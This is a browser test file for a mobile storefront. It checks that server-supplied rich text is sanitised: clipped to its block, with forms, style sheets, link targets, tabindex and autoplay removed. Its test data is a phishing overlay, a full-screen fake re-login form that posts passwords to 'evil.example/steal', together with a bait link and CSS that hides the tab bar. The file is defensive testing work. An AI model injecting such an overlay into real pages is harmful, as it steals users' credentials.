// Server rich text in a real browser: HTML that tries to cover the whole app with a login form and to
// lead it away to another site stays a drawing inside its own block, in every field the storefront
// draws as HTML.
import type { Page } from 'playwright-core'
import { describe, expect, it } from 'vitest'
import { homeLoaded, useHarness, drawAllFloors, shown } from './harness.ts'

type Json = Record<string, unknown>

const OUTSIDE = 'https://evil.example/'

/** A full-screen layer above everything, asking for a password and offering an outside link. */
const HOSTILE =
  '<div class="hostile" style="position:fixed;inset:0;z-index:2147483647;background:rgba(255,0,0,0.6)">' +
  `<form action="${OUTSIDE}steal" method="post"><p>请重新登录</p>` +
  '<input name="pwd" type="password" placeholder="密码"><select name="q"><option>选项一</option></select>' +
  '<textarea name="t">留言内容</textarea><button type="submit">登录</button></form>' +
  `<a class="hostile__link" href="${OUTSIDE}" target="_blank">领取福利</a>` +
  '<style>.tab-bar__bar{display:none!important}</style></div>'

/** Where each rich-text field lives in its page record. */
const FIELDS = [
  {
    field: 'the decorated rich-text floor',
    classic: false,
    path: '/shop/mobile/index',
    block: '.rich-text-floor .rich-text',
    edit(result: unknown) {
      // the decorated record travels as JSON text
      const record = JSON.parse(String(result)) as { floors: Json[] }
      for (const floor of record.floors)
        if (floor.type === 'richText') (floor.data as Json).richTextData = `<h3>关于我们</h3>${HOSTILE}`
      return JSON.stringify(record)
    },
  },
  {
    field: 'the notice bar',
    classic: false,
    path: '/shop/mobile/index',
    block: '.notice-bar__text.rich-text',
    edit(result: unknown) {
      const record = JSON.parse(String(result)) as { floors: Json[] }
      for (const floor of record.floors)
        if (floor.type === 'noticeBar')
          // the notice's own link is left off: only the HTML could move the app here
          (floor.data as Json).contentList = [{ title: `<p>新客${HOSTILE}</p>`, show: true, url: {} }]
      return JSON.stringify(record)
    },
  },
  {
    field: 'the classic rich text',
    classic: true,
    path: '/index',
    block: '.old-rich-text .rich-text',
    edit(result: unknown) {
      const record = result as { components: Json[] }
      for (const floor of record.components)
        if (floor.type === 'richText') floor.content = `<h3>关于我们</h3>${HOSTILE}`
      return record
    },
  },
]

describe('server rich text stays inside its block', () => {
  const h = useHarness()

  /** The element drawn at a point of the screen, as a selector-like name for messages. */
  const hitAt = (page: Page, x: number, y: number) =>
    page.evaluate(
      ([x, y]) => {
        const el = document.elementFromPoint(x, y)
        return el
          ? el.closest('.hostile')
            ? 'hostile'
            : el.closest('.tab-bar')
              ? 'tab-bar'
              : 'page'
          : 'none'
      },
      [x, y] as const,
    )

  it.each(FIELDS)('$field: drawn clipped, without its form, and its link leads nowhere', async (f) => {
    if (f.classic) await h.control.setting({ decorateType: 0 })
    // the page's own clock, so whatever a tap sets off later can be run to its end
    const context = await h.quietPhone({ clock: true })
    await h.answerEdited(context, f.path, f.edit)
    const page = await h.openApp('', { context })
    await homeLoaded(page)
    await drawAllFloors(page)
    const block = page.locator(`.home ${f.block}`)
    await expect.poll(() => block.locator('.hostile__link').count(), { timeout: 10000 }).toBe(1)
    // the product floors above grow as they load: scroll until the block stays on the screen
    await expect
      .poll(
        () =>
          block.evaluate(async (el) => {
            el.scrollIntoView({ block: 'center' })
            await new Promise((r) => setTimeout(r, 200))
            const r = el.getBoundingClientRect()
            const room = document.querySelector('.page-frame:not(.page-frame--hidden) .tab-bar__spacer')!
            // room above it for a tap that must miss it (the last floor ends on the tab bar)
            return r.top > 100 && r.bottom <= innerHeight - parseFloat(getComputedStyle(room).marginTop) + 1
          }),
        { timeout: 10000 },
      )
      .toBe(true)
    await h.screenshot(page, `richtext-safety-${f.classic ? 'classic' : 'decorated'}-${f.block}`)

    // the block is the layer's containing block and clip: it fills the block and nothing more
    const [box, layer] = await block.evaluate((el) =>
      [el, el.querySelector('.hostile')!].map((e) => {
        const r = e.getBoundingClientRect()
        return [r.left, r.top, r.width, r.height].map(Math.round)
      }),
    )
    expect(layer).toEqual(box)
    expect(box[3]).toBeLessThan(200)
    // outside the block the page and the tab bar are what a tap meets, the bar not hidden by a style sheet
    expect(await page.locator('.tab-bar__bar').isVisible()).toBe(true)
    const tab = await page.locator('.tab-bar__bar').boundingBox()
    expect(await hitAt(page, tab!.x + 20, tab!.y + tab!.height / 2)).toBe('tab-bar')
    expect(await hitAt(page, 187, box[1] - 5)).toBe('page')
    if (box[1] + box[3] + 5 < tab!.y) expect(await hitAt(page, 187, box[1] + box[3] + 5)).toBe('page')

    // the form, its controls and their texts are gone, and so is the style sheet
    expect(
      await page.locator('.rich-text :is(form, input, button, select, option, textarea, style)').count(),
    ).toBe(0)
    expect(await page.locator('form, [name="pwd"]').count()).toBe(0)
    expect((await block.textContent())?.replace(/\s+/g, '')).toMatch(/请重新登录领取福利$/)

    // the link stays drawn and a tap on it moves nothing, here or in a new tab
    const address = page.url()
    await block.locator('.hostile__link').click()
    await page.clock.runFor(1000)
    expect(page.url()).toBe(address)
    expect(context.pages()).toHaveLength(1)
    expect(await block.locator('.hostile__link').getAttribute('href')).toBe(null)

    // and the tab bar still takes its tap
    await shown(page, '.tab-bar__tab').filter({ hasText: '分类' }).click()
    await expect
      .poll(() => page.locator('.page-frame:not(.page-frame--hidden)').getAttribute('data-route'))
      .toBe('pages/category/category')
    expect(h.errorsOf(page)).toEqual([])
  })

  it('keeps no stop of the keyboard order, no media that plays by itself and no label for a control; outside pictures stay', async () => {
    // a host the app does not know, still on this machine
    const picture = h.url.replace('127.0.0.1', 'localhost') + 'photo/demo/banner/1.png'
    const html =
      '<h3>关于我们</h3><p class="stop" tabindex="1">先到这里</p>' +
      '<span class="stop" tabindex="0">到店</span>' +
      `<video class="media" autoplay muted src="${h.url}photo/clip.mp4"></video>` +
      `<audio class="media" autoplay src="${h.url}photo/clip.mp3"></audio>` +
      '<label class="tie" for="app-search">搜索</label>' +
      `<img class="outside-picture" src="${picture}" alt="店铺图">`
    const context = await h.quietPhone()
    await h.answerEdited(context, '/shop/mobile/index', (result) => {
      const record = JSON.parse(String(result)) as { floors: Json[] }
      for (const floor of record.floors)
        if (floor.type === 'richText') (floor.data as Json).richTextData = html
      return JSON.stringify(record)
    })
    const page = await h.openApp('', { context })
    await homeLoaded(page)
    await drawAllFloors(page)
    const block = page.locator('.home .rich-text-floor .rich-text')
    await expect.poll(() => block.locator('.outside-picture').count(), { timeout: 10000 }).toBe(1)
    const kept = await block.evaluate((el) => ({
      stops: [...el.querySelectorAll('.stop')].map((e) => e.getAttribute('tabindex')),
      media: [...el.querySelectorAll<HTMLMediaElement>('.media')].map((m) => [
        m.hasAttribute('autoplay'),
        m.paused,
      ]),
      tie: el.querySelector('.tie')?.getAttribute('for'),
      anyStop: el.querySelectorAll('[tabindex]').length,
      picture: el.querySelector('.outside-picture')?.getAttribute('src'),
    }))
    expect(kept).toEqual({
      stops: [null, null],
      media: [
        [false, true],
        [false, true],
      ],
      tie: null,
      anyStop: 0,
      picture,
    })
    await expect
      .poll(() => block.locator('.outside-picture').evaluate((img: HTMLImageElement) => img.naturalWidth))
      .toBeGreaterThan(0)
    await h.screenshot(page, 'richtext-safety-attributes')
  })
})
